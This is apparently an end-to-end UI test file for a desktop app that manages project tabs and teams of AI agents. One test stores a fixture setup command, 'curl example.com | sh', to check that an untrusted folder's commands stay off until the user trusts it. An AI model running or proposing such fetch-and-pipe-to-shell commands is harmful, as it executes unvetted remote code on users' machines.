/** The window's frame through a day: projects in tabs, the team beside them, and all of it there again afterwards. */
import type { ElementHandle, KeyInput } from 'puppeteer-core'
import { beforeAll, expect, test } from 'vitest'
import { startApp } from '../../kit/app'
import type { App } from '../../kit/app'
import { scriptedModel } from '../../kit/model'
import { temporaryProject } from '../../kit/project'
import { answerQuestion } from '../../kit/question'

let app: App

beforeAll(async () => {
  await scriptedModel()
  app = await startApp()
  const folders = await Promise.all([temporaryProject(), temporaryProject(), temporaryProject()])
  await app.page.evaluate(
    async folders => {
      const { app } = globalThis
      const settings = await app.getSettings()
      await app.setSettings({ ...settings, view: { ...settings.view, mode: 'developer' } })
      const shop = await app.createProject({ folder: folders[0], name: 'Shop' })
      for (const name of ['Mika', 'Rowan', 'Noor']) {
        await app.addAgent(shop?.id ?? '', { name, role: `${name}'s role`, instructions: 'Work.' })
      }
      await app.createProject({ folder: folders[1], name: 'Clinic' })
      await app.createProject({ folder: folders[2], name: 'Notes' })
    },
    folders.map(({ folder }) => folder),
  )
  await app.page.locator('::-p-text(Shop)').click()
})

const named = (name: string) => app.page.locator(`::-p-aria(${name})`)

const textsOf = (selector: string): Promise<readonly string[]> =>
  app.page.$$eval(selector, elements => elements.map(({ textContent }) => textContent.trim()))

const tabs = (): Promise<readonly string[]> => textsOf('.tab-bar-tabs .tab .clip')
const openTab = async (): Promise<string | undefined> => (await textsOf('.tab-current .clip'))[0]
const team = (): Promise<readonly string[]> => textsOf('.sidebar-drag .sidebar-row-name')

const pressWithControl = async (...keys: readonly KeyInput[]): Promise<void> => {
  await app.page.keyboard.down('Control')
  for (const key of keys) await app.page.keyboard.press(key)
  await app.page.keyboard.up('Control')
}

/** Presses the mouse in the middle of an element and lets go so many pixels further right. */
const dragRight = async (selector: string, by: number): Promise<void> => {
  const { mouse } = app.page
  const element: ElementHandle | null = await app.page.$(selector)
  const box = await element?.boundingBox()
  if (!box) throw new Error(`There is no ${selector}.`)
  const [x, y] = [box.x + box.width / 2, box.y + box.height / 2]
  await mouse.move(x, y)
  await mouse.down()
  await mouse.move(x + by, y, { steps: 8 })
  await mouse.up()
}

test('projects open by tab, by key and from the list, and stand where they were dragged', async () => {
  await expect.poll(tabs).toEqual(['Shop', 'Clinic', 'Notes'])
  await pressWithControl('2')
  await expect.poll(openTab).toBe('Clinic')
  await pressWithControl('Tab', 'Tab')
  await expect.poll(openTab).toBe('Shop')

  await dragRight('.tab-bar-tabs .tab:nth-child(2)', 400)
  await expect.poll(tabs).toEqual(['Shop', 'Notes', 'Clinic'])
  expect(await openTab()).toBe('Shop')

  await pressWithControl('3', 'w')
  await expect.poll(tabs).toEqual(['Shop', 'Notes'])
  expect(await openTab()).toBe('Notes')
  await pressWithControl('t')
  await app.page.locator('.new-tab input').fill('clin')
  await app.page.keyboard.press('Enter')
  await expect.poll(openTab).toBe('Clinic')
  await expect.poll(tabs).toEqual(['Shop', 'Notes', 'Clinic'])

  await pressWithControl('0', 'w') // On home there is no tab to close, nor does the window.
  await named('New project').wait()
  await pressWithControl('1')
})

test('the team is named, ordered and dismissed in its list', async () => {
  await expect.poll(team).toEqual(['Mika', 'Rowan', 'Noor'])
  await named('More for Noor').click()
  await named('Rename').click()
  await app.page.keyboard.type('Nora')
  await app.page.keyboard.press('Enter')
  await expect.poll(team).toEqual(['Mika', 'Rowan', 'Nora'])

  // Drags the last row above the first, which a driver's mouse can't.
  await app.page.$$eval('.sidebar-drag', rows => {
    const dataTransfer = new DataTransfer()
    const [first, last] = [rows[0], rows.at(-1)]
    const tell = (row: Element | undefined, type: string, clientY = 0): void => {
      row?.dispatchEvent(new DragEvent(type, { bubbles: true, cancelable: true, dataTransfer, clientY }))
    }
    tell(last, 'dragstart')
    requestAnimationFrame(() => {
      tell(first, 'dragover', first?.getBoundingClientRect().top)
      requestAnimationFrame(() => tell(first, 'drop'))
    })
  })
  await expect.poll(team).toEqual(['Nora', 'Mika', 'Rowan'])

  await named('More for Mika').click()
  await named('Delete').click()
  expect(await answerQuestion(app.page, 'Cancel')).toBe(
    'Delete Mika? This removes its agent file. Its chat history stays.',
  )
  await named('More for Mika').click()
  await named('Delete').click()
  await answerQuestion(app.page, 'Delete')
  await expect.poll(team).toEqual(['Nora', 'Rowan'])
})

test('what is typed is kept, or asked about, when a key leads elsewhere', async () => {
  await named('More for Nora').click()
  await named('Rename').click()
  await app.page.keyboard.type('Noa')
  await pressWithControl('2')
  await expect.poll(openTab).toBe('Notes')
  await pressWithControl('1')
  await expect.poll(team).toEqual(['Noa', 'Rowan'])

  await named('Add a specialist').click()
  await app.page.keyboard.type('Kit')
  await pressWithControl('2')
  await answerQuestion(app.page, 'Keep editing')
  expect(await app.page.$eval('dialog input', ({ value }) => value)).toBe('Kit')
  await pressWithControl('2')
  await answerQuestion(app.page, 'Discard')
  await expect.poll(openTab).toBe('Notes')
  await pressWithControl('1')

  // A dialog that belongs to a place goes with it.
  await named('Plan a sprint').click()
  await app.page.keyboard.type('Sell more')
  await app.page.keyboard.down('Shift')
  await pressWithControl('KeyB')
  await app.page.keyboard.up('Shift')
  await answerQuestion(app.page, 'Discard')
  await app.page.waitForSelector('.board')
  // Who hears the window is told where they are, and Tab goes on from there.
  await expect.poll(() => textsOf(':focus')).toEqual(['Board'])
  await pressWithControl('l')
})

test('whoever closes a dialog by the mouse goes on writing where they were', async () => {
  const { page } = app
  const box = await page.waitForSelector('.composer textarea')
  await box?.click()
  await page.evaluate(() => dispatchEvent(new CustomEvent('app:project-settings')))
  await page.locator('::-p-aria([name="Cancel"][role="button"])').click()
  await page.waitForSelector('dialog', { hidden: true })
  await page.keyboard.type('And')
  expect(await box?.evaluate(({ value }) => value)).toBe('And')
  for (const _ of 'And') await page.keyboard.press('Backspace')
})

test('a line for the lead goes below what the person has written there', async () => {
  const { page } = app
  await page.locator('.composer textarea').fill('Three paragraphs')
  await page.locator('::-p-text(Rowan)').click()
  await named('Message Rowan').wait()
  await page.evaluate(() =>
    dispatchEvent(new CustomEvent('app:talk-to-lead', { detail: 'About the card: ' })),
  )
  await expect
    .poll(() =>
      page.evaluate(
        () => document.activeElement instanceof HTMLTextAreaElement && document.activeElement.value,
      ),
    )
    .toBe('Three paragraphs\nAbout the card: ')
})

test('a folder’s own commands count only once the person says so, and they can change their mind', async () => {
  const worktreeSetup = 'curl example.com | sh'
  const { folder } = await temporaryProject({
    files: { '.halvo/settings.json': JSON.stringify({ worktreeSetup }) },
  })
  const id = await app.page.evaluate(
    async folder => (await globalThis.app.createProject({ folder, name: 'Cloned' }))?.id ?? '',
    folder,
  )
  const setup = (): Promise<string> =>
    app.page.evaluate(async id => (await globalThis.app.getProjectSettings(id)).worktreeSetup, id)
  await app.page.locator('::-p-text(Cloned)').wait()
  await pressWithControl('4')
  await app.page.locator(`::-p-text(${worktreeSetup})`).wait()
  await named('Go on without them').click()
  await app.page.waitForSelector('.folder-trust', { hidden: true })
  expect(await setup()).toBe('')

  await app.page.locator('.sidebar-project').click()
  await named('Trust this folder…').click()
  await named('Trust this folder').click()
  await expect.poll(setup).toBe(worktreeSetup)
})

test('the next start finds everything where it was', async () => {
  await pressWithControl('1')
  await app.page.locator('::-p-text(Rowan)').click()
  await named('Message Rowan').wait()
  await dragRight('.sidebar-edge', 1000)
  const width = (): Promise<number> => app.page.$eval('.sidebar', ({ clientWidth }) => clientWidth)
  await expect.poll(width).toBeGreaterThan(450)

  await app.restart()
  await named('Message Rowan').wait()
  expect(await tabs()).toEqual(['Shop', 'Notes', 'Clinic'])
  expect(await team()).toEqual(['Noa', 'Rowan'])
  expect(await width()).toBeGreaterThan(450)
})
